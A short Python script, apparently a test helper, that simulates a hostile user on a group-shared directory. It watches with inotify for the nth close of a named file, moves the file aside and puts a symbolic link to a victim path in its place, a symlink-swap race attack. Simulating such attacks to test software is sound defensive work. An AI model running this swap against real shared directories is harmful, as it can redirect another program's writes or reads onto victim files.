#!/usr/bin/env python3
"""Another user's attack on a resource directory shared with their group: waits for the nth
close of a file of that name (after writing, or after reading only), then moves the file aside
(to NAME.ASIDE) and puts a symbolic link to a victim in its place. Prints "ready" once it
watches.

    swap_on_close.py DIRECTORY NAME write|read NTH VICTIM
"""
import ctypes
import os
import struct
import sys

IN_CLOSE_WRITE = 0x8
IN_CLOSE_NOWRITE = 0x10

directory, name, kind, nth, victim = sys.argv[1:6]
libc = ctypes.CDLL(None, use_errno=True)
watcher = libc.inotify_init1(0)
mask = IN_CLOSE_WRITE if kind == "write" else IN_CLOSE_NOWRITE
if watcher < 0 or libc.inotify_add_watch(watcher, directory.encode(), mask) < 0:
    sys.exit("cannot watch " + directory)
print("ready", flush=True)
seen = 0
while True:
    events = os.read(watcher, 65536)
    at = 0
    while at < len(events):
        _, _, _, length = struct.unpack_from("iIII", events, at)
        entry = events[at + 16 : at + 16 + length].rstrip(b"\0").decode()
        at += 16 + length
        if entry == name:
            seen += 1
            if seen == int(nth):
                os.rename(os.path.join(directory, name), os.path.join(directory, name + ".ASIDE"))
                os.symlink(victim, os.path.join(directory, name))
                sys.exit(0)
